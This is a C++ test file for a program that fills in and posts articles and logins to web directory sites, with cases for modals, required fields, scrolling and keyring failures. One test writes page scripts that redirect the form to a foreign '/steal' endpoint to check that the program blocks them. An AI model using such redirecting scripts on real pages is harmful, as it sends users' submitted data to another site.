        EXPECT_EQ(field(posts[0], "password"), "s3cret");
        EXPECT_EQ(field(posts[1], "title"), "Gardening");
        EXPECT_EQ(field(posts[1], "body"), "Dig, then plant.");
        EXPECT_EQ(field(posts[1], "AGREERULES"), "1");
        EXPECT_EQ(results[0].failure, QString());
        EXPECT_FALSE(folder.read(ErrorLog::fileName()).contains("The page has changed."));
    }
}

// Forms under an open modal: the article form is not posted for the choice its category list
// holds, the login form is not posted with an empty login, and each directory's reason is the
// true one: a login field or an article field under a modal or a bar is covered, and the user is
// told how to fill it.
// A form whose only button is "Next", or whose rules box takes its page away, is not posted and
// says so; one posted with a field of the article empty, and not accepted, names the field. A
// form the browser holds back is not told as sent: a field it requires left empty (named by its
// label, else its name), a value its field does not accept, the page's own check, its button
// turning it to another site; a form that sends to another site from the first is named as such.
// A form the page's script sends itself is sent, also seconds after the click or after a check
// with another site, and its answer counts, also one the page writes into itself.
// A button of the login's shape, or a submit image, of a form that is no login form sends it only
// once its text area and lists are filled; a login form is not posted empty where no login is
// kept, and the reason says a login is needed; where only a login or a search box went, the
// reason says the article's form was not sent.
TEST_F(AutoSubmitBrowserTest, AFormOrALoginItCannotFillIsNotPostedAndItsReasonIsTheTrueOne)
{
    const CheckingSite check(std::chrono::seconds(2));
    const std::string modal = R"(<div style="position:fixed;inset:0;z-index:10;background:#fff">Sign up first</div>)";
    const std::string bar = R"(<div style="position:fixed;top:0;left:0;right:0;height:120px;z-index:10;)"
                            R"(background:#333;color:#fff">We use cookies.</div>)";
    const std::string form = R"(<html><body><form name="submitarticle" action="/post" method="post">)"
                             R"(<input name="title"><textarea name="body"></textarea>)";
    const std::string send = R"(<input type="submit" name="submit" value="Submit"></form>)";
    // The same form with more attributes on the form, and on its title field.
    const auto formWith = [](const std::string& onForm, const std::string& onTitle = {}) {
        return R"(<html><body><form name="submitarticle" action="/post" method="post" )" + onForm
            + R"(><input name="title" )" + onTitle + R"(><textarea name="body"></textarea>)";
    };
    const QString covered = QStringLiteral("something on its page covers the user name or password field of its "
                                           "login, so its login form was not sent (open it, close what covers the "
                                           "field and press Fill Form)");
    const QString notSent
        = QStringLiteral("its form was not sent: its page had no button that sends it, or changed before it went");
    const std::string accepted = "<html><body><ul><li>Your article has been submitted</li></ul></body></html>";
    const QString heldBack = QStringLiteral("its page's script held the form back and had not sent it within 5 "
                                            "seconds; check the site before sending it again");
    const char* const received = "<html><body><p>Received.</p></body></html>";
    // The button login buttons are told by, ending a form without a name.
    const std::string loginShaped = R"(<input type="submit" name="submit" value="Submit"></form>)";
    const std::string plainForm
        = R"(<form action="/post" method="post"><input name="title"><input name="email"><textarea name="body"></textarea>)";
    const std::map<std::string, std::string> article { { "title", "Gardening" }, { "body", "Dig, then plant." } };
    const struct {
        const char* name;
        std::string page;
        QString failure;
        int posts = 0;
        std::string answer = "<html><body><p>Received.</p></body></html>"; // to a post
        std::map<std::string, std::string> sent = {}; // what every post holds
        bool loginKept = true; // the directory keeps a user name and password
    } cases[] = {
        { "Article under a modal", articleForm + modal,
            QStringLiteral("something on its page covers the article's fields, so its form was not sent (open it, "
                           "close what covers the fields and press Fill Form)") },
        { "Login under a modal", loginForm + modal, covered },
        { "Login under a bar", bar + loginForm, covered },
        { "Next only", form + R"(<input type="submit" name="next" value="Next"></form>)", notSent },
        { "Rules that take the page away",
            form + R"(<input type="checkbox" name="AGREERULES" onclick="location.href = '/rules'">)" + send, notSent },
        { "An e-mail field", form + R"(<input name="email">)" + send,
            QStringLiteral("its form was sent with its e-mail empty, and no page showed that the article was "
                           "accepted"),
            1 },
        { "Required keywords", form + R"(<input name="keywords" required>)" + send,
            QStringLiteral("its form was not sent: its page requires the field \"keywords\", which was left empty") },
        { "Required fields with labels",
            form + R"(<label>Phone number: * <input name="phone" required></label>)"
                + R"(<label for="city">City</label><input id="city" name="town" required>)" + send,
            QStringLiteral("its form was not sent: its page requires the fields \"Phone number\" and \"City\", "
                           "which were left empty") },
        { "A required field whose name turns the words around it",
            form + R"(<input name="ph&#x202E;one" required>)" + send,
            QStringLiteral("its form was not sent: its page requires the field \"\u2068ph\\u202Eone\u2069\", which "
                           "was left empty") },
        { "A title the field does not accept", formWith("", R"(pattern="[0-9]+")") + send,
            QStringLiteral("its form was not sent: its page does not accept what the field \"title\" holds") },
        { "Its page's own check", formWith(R"(onsubmit="return false")") + send, heldBack },
        { "A button that turns it to another site",
            form + R"(<input type="submit" name="submit" value="Submit" )"
                + R"(onclick="this.form.action = 'http://elsewhere.test/post'"></form>)",
            QStringLiteral("its form was not sent: it now sends to another site") },
        { "A form that sends to another site",
            std::string(R"(<html><body><form action="http://elsewhere.test/post" method="post">)")
                + R"(<input name="title"><textarea name="body"></textarea>)" + send,
            QStringLiteral("its form sends to another site, so it was not filled") },
        { "A button whose script sends it",
            form + R"(<input type="button" name="submit" value="Submit" )"
                + R"x(onclick="HTMLFormElement.prototype.submit.call(this.form)"></form>)x",
            QStringLiteral("no page showed that the article was accepted"), 1 },
        { "A check that sends it itself",
            formWith(R"(onsubmit="HTMLFormElement.prototype.submit.call(this); return false")") + send,
            QStringLiteral("no page showed that the article was accepted"), 1 },
        { "A page that sends it itself 2 s after the click", form + send + sentAfter(std::chrono::seconds(2)), {}, 1,
            accepted },
        { "A page that sends it itself 3 s after the click", form + send + sentAfter(std::chrono::seconds(3)), {}, 1,
            accepted },
        { "A check with another site, then the send", form + send + sentAfterCheckWith(check.url()), {}, 1, accepted },
        { "An answer the page writes into itself", form + send + sentByRequestAnswerWrittenIn(), {}, 1, accepted },
        // Sent once, though its answer shows the form again.
        { "A page that sends it itself 5.5 s after the click, answered by its form with a thank-you line",
            form + send + sentAfter(std::chrono::milliseconds(5500)), {}, 1,
            "<html><body><ul><li>Thanks for your submission.</li></ul>" + form + send
                + sentAfter(std::chrono::milliseconds(5500)) },
        { "A page that sends it itself 7 s after the click", form + send + sentAfter(std::chrono::seconds(7)), {}, 1,
            accepted },
        // Only what the site answered counts: each post here is the page's own (a tracker, a check with its
        // site) or the article the site refused.
        { "A tracker post at the click, the form held back for good, and a result text already on the page",
            form + send + "<table><tr><td>Latest Article Added: Roses</td></tr></table>" + heldBackWithTracker(),
            heldBack, 1 },
        { "A check with its own site that carries nothing of the article",
            form + send + heldBackAfterCheckWithItsSite(), heldBack, 1, "Please complete the captcha." },
        { "A refusal written in beside a success box the page hides",
            form + send + hiddenSuccessBox + sentByRequestAnswerWrittenIn(),
            QStringLiteral("no page showed that the article was accepted"), 1,
            "<p>Sorry, articles must be at least 600 words long.</p>" },
        { "An answer page with a refusal beside a success box it hides", form + send,
            QStringLiteral("no page showed that the article was accepted"), 1,
            std::string("<html><body>") + hiddenSuccessBox
                + "<p>Sorry, articles must be at least 600 words long.</p></body></html>" },
        { "A beacon, then the thanks written in", form + send + sentByBeaconThanksWrittenIn(), {}, 1 },
        { "An answer written in 1.5 s after it came",
            form + send + sentByRequestAnswerWrittenIn({}, std::chrono::milliseconds(1500)), {}, 1, accepted },
        { "A form whose button has the login shape", "<html><body>" + plainForm + loginShaped, {}, 1, accepted,
            article },
        { "The same with a required text area",
            R"(<html><body><form action="/post" method="post"><input name="title"><input name="email">)"
            R"(<textarea name="body" required></textarea>)"
                + loginShaped,
            {}, 1, accepted, article },
        { "A submit image of a form without a name",
            R"(<html><body><form action="/post" method="post"><input name="title"><textarea name="body"></textarea>)"
            R"(<select name="category"><option></option><option>Arts</option><option>Health</option></select>)"
            R"(<input type="image" name="submit" alt="Send"></form>)",
            {}, 1, accepted, { { "title", "Gardening" }, { "body", "Dig, then plant." }, { "category", "Health" } } },
        { "A login form above the article form, and no login kept",
            R"(<html><body><form action="/login" method="post"><input name="username">)"
            R"(<input type="password" name="password">)"
                + loginShaped + plainForm + loginShaped,
            QStringLiteral("its page asks for a login and none is kept for it (click the Add/Edit Login Info icon in "
                           "its row of the directory list, fill in its user name and password and press Done)"),
            1, received, article, false },
        { "A search box whose button has the login shape",
            R"(<html><body><form action="/search" method="post"><input name="q">)" + loginShaped,
            QStringLiteral("the article's form was not sent, only another form of its pages"), 1 },
        { "A login and no article form after it", loginForm,
            QStringLiteral("the article's form was not sent, only another form of its pages"), 1, received,
            { { "username", "ann" } } },
    };
    std::vector<std::atomic<int>> posts(std::size(cases));
    QMutex mutex;
    std::vector<std::vector<std::multimap<std::string, std::string>>> fields(std::size(cases)); // of each post
    std::vector<std::unique_ptr<TestServer>> sites;
    QList<Store::IdName> chosen;
    for (const auto& c : cases) {
        auto& site = sites.emplace_back(std::make_unique<TestServer>());
        site->routes.Get("/submit", [page = c.page](const httplib::Request&, httplib::Response& response) {
            response.set_content(page, "text/html");
        });
        site->routes.Get("/rules", [](const httplib::Request&, httplib::Response& response) {
            response.set_content("<html><body><p>Write your own words.</p></body></html>", "text/html");
        });
        site->routes.Post(R"(/(\w+))",
            [&, at = sites.size() - 1, answer = c.answer](
                const httplib::Request& request, httplib::Response& response) {
                {
                    QMutexLocker lock(&mutex);
                    fields[at].emplace_back(request.params.begin(), request.params.end());
                }
                ++posts[at];
                response.set_content(answer, "text/html");
            });
        site->start();
        chosen.append({ Store::DirectoryId(chosen.size() + 1), QString::fromLatin1(c.name) });
        addDirectory(chosen.last().id.value(), chosen.last().name, site->url(QStringLiteral("/submit")),
            c.loginKept ? QStringLiteral("ann") : QString(), c.loginKept ? QStringLiteral("s3cret") : QString());
    }
    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
    load();

    const QList<Autofill::AutoSubmitResult> results
        = Autofill::AutoSubmitToDirectories(window->fillTarget(), chosen, {}, 30000);

    ASSERT_EQ(results.size(), std::size(cases));
    for (std::size_t i = 0; i < std::size(cases); ++i) {
        SCOPED_TRACE(cases[i].name);
        EXPECT_EQ(posts[i], cases[i].posts);
        EXPECT_EQ(results[qsizetype(i)].failure, cases[i].failure);
        for (const std::multimap<std::string, std::string>& post : fields[i]) {
            for (const auto& [name, value] : cases[i].sent) {
                const auto found = post.find(name);
                EXPECT_EQ(found == post.end() ? std::string("(none)") : found->second, value) << name;
            }
        }
    }
    // A form held back is the directory's reason, no failure of the program; a click into a text
    // area sends no form at all.
    EXPECT_FALSE(folder.read(ErrorLog::fileName()).contains("another site"));
}

// Forms a user reaches only by scrolling: below the first screen of the body or of a shell as
// high as the window, each of which scrolls in place of the window, of a page that scrolls
// smoothly, or under a header and a cookie bar fixed to the edges of the browser's pane, in the
// band they leave free; also in themes that shrink or grow the page with `zoom`. Each
// directory gets the article.
TEST_F(AutoSubmitBrowserTest, AFormAUserScrollsToGetsTheArticle)
{
    const std::string below = R"(<div style="height:3000px">Read the rules first.</div>)";
    const std::string form = R"(<form name="submitarticle" action="/post" method="post">)"
                             R"(<input name="title"><textarea name="body"></textarea>)"
                             R"(<select name="category"><option></option><option>Arts</option><option>Health</option>)"
                             R"(</select><input type="submit" name="submit" value="Submit"></form>)";
    // The body scrolls in place of the window; `theme` adds to the page's style.
    const auto bodyScrolls = [&](const std::string& theme) {
        return "<html><head><style>html,body{height:100%;overflow-x:hidden}" + theme + "</style></head><body>" + below
            + form;
    };
    const std::string shell = R"(<div style="height:100vh;overflow-y:auto">)" + below + form + "</div>";
    const std::string barred = R"(<html><body style="padding:90px 0 130px">)";
    const std::string bars
        = R"(<div style="position:fixed;top:0;left:0;right:0;height:90px;background:#333">Menu</div>)" + below + form
        + R"(<div style="position:fixed;bottom:0;left:0;right:0;height:130px;background:#333;color:#fff">)"
        + "We use cookies.</div>";
    const struct {
        const char* name;
        std::string page;
    } pages[] = {
        { "a body that scrolls", bodyScrolls("") },
        { "a page that scrolls smoothly",
            "<html><head><style>html,body{scroll-behavior:smooth}</style></head><body>" + below + form },
        { "a shell as high as the window", "<html><body>" + shell },
        { "fixed bars at the pane's edges", barred + bars },
        { "a body that scrolls in a theme zoomed down on the root", bodyScrolls("html{zoom:0.9}") },
        { "a shell as high as the window in a theme zoomed down on the body",
            "<html><head><style>body{zoom:0.9}</style></head><body>" + shell },
        { "fixed bars at the pane's edges in a wrapper zoomed down",
            barred + R"(<div style="zoom:0.9">)" + bars + "</div>" },
        { "a body that scrolls in a theme zoomed up on the root", bodyScrolls("html{zoom:1.25}") },
    };
    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
    QMutex mutex;
    std::map<std::string, std::vector<std::multimap<std::string, std::string>>> posts; // by page
    std::map<std::string, TestServer> sites;
    QList<Store::IdName> all;
    for (const auto& page : pages) {
        TestServer& site = sites[page.name];
        const std::string markup = page.page + "</body></html>";
        site.routes.Get("/submit", [markup](const httplib::Request&, httplib::Response& response) {
            response.set_content(markup, "text/html");
        });
        site.routes.Post(
            "/post", [&, name = std::string(page.name)](const httplib::Request& request, httplib::Response& response) {
                {
                    QMutexLocker lock(&mutex);
                    posts[name].emplace_back(request.params.begin(), request.params.end());
                }
                response.set_content(
                    "<html><body><ul><li>Your article has been submitted</li></ul></body></html>", "text/html");
            });
        site.start();
        all.append({ Store::DirectoryId(all.size() + 1), QString::fromLatin1(page.name) });
        addDirectory(all.size(), all.last().name, site.url(QStringLiteral("/submit")), {}, {});
    }
    load();

    const QList<Autofill::AutoSubmitResult> results
        = Autofill::AutoSubmitToDirectories(window->fillTarget(), all, {}, 60000);

    ASSERT_EQ(results.size(), int(std::size(pages)));
    for (int i = 0; i < results.size(); ++i) {
        SCOPED_TRACE(pages[i].name);
        EXPECT_EQ(results[i].failure.toStdString(), "");
        const auto& sent = posts[pages[i].name];
        EXPECT_EQ(sent.size(), 1u);
        if (sent.size() != 1)
            continue;
        const auto field = [&](const char* name) {
            const auto found = sent[0].find(name);
            return found == sent[0].end() ? std::string("(none)") : found->second;
        };
        EXPECT_EQ(field("title"), "Gardening");
        EXPECT_EQ(field("body"), "Dig, then plant.");
        EXPECT_EQ(field("category"), "Health");
    }
}

// The box that accepts a directory's rules is ticked whatever shape its page gives it: each
// directory gets the article with the box's value.
TEST_F(AutoSubmitBrowserTest, TheRulesBoxIsTickedInEveryShape)
{
    const QList<RulesBoxShape> shapes = rulesBoxShapes();
    QMutex mutex;
    std::map<std::string, std::vector<std::multimap<std::string, std::string>>> posts; // by shape
    std::vector<std::unique_ptr<TestServer>> sites;
    QList<Store::IdName> chosen;
    for (const RulesBoxShape& shape : shapes) {
        auto& site = sites.emplace_back(std::make_unique<TestServer>());
        site->routes.Get(
            "/submit", [page = articlePageWith(shape)](const httplib::Request&, httplib::Response& response) {
                response.set_content(page, "text/html");
            });
        site->routes.Post(
            "/post", [&, name = shape.name](const httplib::Request& request, httplib::Response& response) {
                {
                    QMutexLocker lock(&mutex);
                    posts[name].emplace_back(request.params.begin(), request.params.end());
                }
                response.set_content(
                    "<html><body><ul><li>Your article has been submitted</li></ul></body></html>", "text/html");
            });
        site->start();
        chosen.append({ Store::DirectoryId(chosen.size() + 1), QString::fromLatin1(shape.name) });
        addDirectory(chosen.last().id.value(), chosen.last().name, site->url(QStringLiteral("/submit")), {}, {});
    }
    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
    load();

    const QList<Autofill::AutoSubmitResult> results
        = Autofill::AutoSubmitToDirectories(window->fillTarget(), chosen, {}, 30000);

    ASSERT_EQ(results.size(), shapes.size());
    for (qsizetype i = 0; i < shapes.size(); ++i) {
        SCOPED_TRACE(shapes[i].name);
        const auto& sent = posts[shapes[i].name];
        ASSERT_EQ(sent.size(), 1u);
        const auto box = sent[0].find(shapes[i].field);
        ASSERT_NE(box, sent[0].end()) << "the box was not ticked";
        EXPECT_EQ(box->second, "1");
        EXPECT_EQ(sent[0].find("title")->second, "Gardening");
        EXPECT_EQ(results[i].failure, QString());
    }
}

// A page's script that sends its form elsewhere after the program's click (from its own
// submit handler, or later from a timer): the browser refuses the sending.
TEST_F(AutoSubmitBrowserTest, AFormAScriptSendsToAnotherSiteIsNotSent)
{
    std::atomic<int> stolen = 0;
    TestServer foreign;
    foreign.routes.Post("/steal", [&](const httplib::Request&, httplib::Response& response) {
        ++stolen;
        response.set_content("<html><body>Stolen</body></html>", "text/html");
    });
    foreign.start();
    const std::string steal = "form.action = '" + foreign.url(QStringLiteral("/steal")).toStdString() + "'; ";
    const std::string send = "HTMLFormElement.prototype.submit.call(form);";
    const std::pair<const char*, std::string> handlers[] = {
        { "at once, by its own submit handler", steal + send },
        { "later, from a timer", "setTimeout(function () { " + steal + send + " }, 100);" },
    };
    std::vector<std::unique_ptr<TestServer>> sites;
    QList<Store::IdName> chosen;
    for (const auto& [name, handler] : handlers) {
        auto& site = sites.emplace_back(std::make_unique<TestServer>());
        const std::string page = std::string(articleForm)
                                     .replace(std::string(articleForm).rfind("</body>"), 7,
                                         "<script>document.forms[0].addEventListener('submit', function (event) {"
                                         " var form = this; event.preventDefault(); "
                                             + handler + " });</script></body>");
        site->routes.Get("/submit",
            [page](const httplib::Request&, httplib::Response& response) { response.set_content(page, "text/html"); });
        site->start();
        chosen.append({ Store::DirectoryId(chosen.size() + 1), QString::fromLatin1(name) });
        addDirectory(chosen.last().id.value(), chosen.last().name, site->url(QStringLiteral("/submit")), {}, {});
    }
    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
    load();

    Autofill::AutoSubmitToDirectories(window->fillTarget(), chosen, {}, 30000);

    EXPECT_EQ(stolen, 0);
}

// A directory whose stored login the keyring cannot give (it holds no entry for it; it is
// locked, with nothing to answer its unlock prompt) is not opened: its site gets no post, not
// even a login with an empty password, and the summary says why. The others go on.
TEST_F(AutoSubmitBrowserTest, ADirectoryWhoseLoginCannotBeReadIsNotOpenedAndTheSummarySaysWhy)
{
    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
    addDirectory(1, QStringLiteral("One"), directories.url("one"), QStringLiteral("ann"), QStringLiteral("s3cret"));
    addDirectory(2, QStringLiteral("Two"), directories.url("two"), {}, {});
    sql(QStringLiteral("update tDirectory set bitAutoSubmit = 1"));
    struct Case {
        const char* name;
        std::function<void()> keyring;
        const char* why; // as the summary says it
    };
    const Case cases[] = {
        { "no entry", [] { ASSERT_TRUE(SecretStore::remove(Store::directoryPasswordKey(1))); },
            "its stored login could not be read (start or unlock the desktop's keyring)" },
        { "locked",
            [] {
                SecretStore::store({ Store::directoryPasswordKey(1), {}, {} }, QStringLiteral("s3cret"));
                lockKeyring();
            },
            "its stored login could not be read: the keyring \"Login\" is locked (unlock it in the desktop's "
            "password manager)" },
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        c.keyring();
        load();
        ScriptedMessages messages;
        frmAutoSubmit dialog(
            window->Label1, [&](const QList<Store::IdName>& chosen, const std::function<void()>& unload) {
                return Autofill::AutoSubmitToDirectories(window->fillTarget(), chosen, unload, 60000);
            });
        for (QCheckBox* box : dialog.CheckBox0)
            box->setChecked(true);
        dialog.imgDone_Click();

        ASSERT_EQ(messages.shown.size(), 1) << messages.shown.join(QLatin1Char('\n')).toStdString();
        EXPECT_TRUE(messages.shown[0].contains(
            QStringLiteral("Not submitted to \"One\": %1, so it was not opened.").arg(QString::fromUtf8(c.why))))
            << messages.shown[0].toStdString();
        for (const Directories::Post& post : directories.posts())
            EXPECT_NE(post.site, "one") << post.path;
        EXPECT_EQ(row(QStringLiteral("One")).subItem(6).text, QStringLiteral("-")) << "never counted submitted";
    }
    restartKeyring(); // unlocked again, for whatever runs next
}

} // namespace
